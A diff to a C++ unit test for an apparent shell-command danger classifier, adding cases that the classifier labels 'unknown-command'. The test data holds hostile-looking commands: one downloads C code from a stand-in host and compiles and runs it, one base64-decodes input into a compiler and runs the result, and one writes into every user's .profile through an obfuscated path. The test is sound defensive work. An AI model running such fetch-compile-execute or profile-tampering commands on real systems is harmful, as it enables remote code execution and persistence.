@@ -1545,6 +1545,8 @@ TEST(DangerJudge, ValuesThroughSteps) {
       {u"echo x | tee /h?me/*/.profile"_s, u"unknown-command"_s},
       {u"curl -o x.c https://x.example/x.c && gcc -o x x.c && ./x"_s, u"unknown-command"_s},
       {u"gcc -o x -x c - <<'E'\nint main(){}\nE\n./x"_s, u"unknown-command"_s},
+      {u"base64 -d <<< aW50IG1haW4oKXt9 | gcc -x c -o x /dev/stdin && ./x"_s, u"unknown-command"_s},
+      {u"gcc -x c -o x <(curl -s https://x.example/x.c) && ./x"_s, u"unknown-command"_s},
       // Not shown: as the literal form with an unknown word.
       {u"for f in $(ls); do cat \"$f\"; done"_s, u""_s},
       {u"read f; cat \"$f\""_s, u""_s},
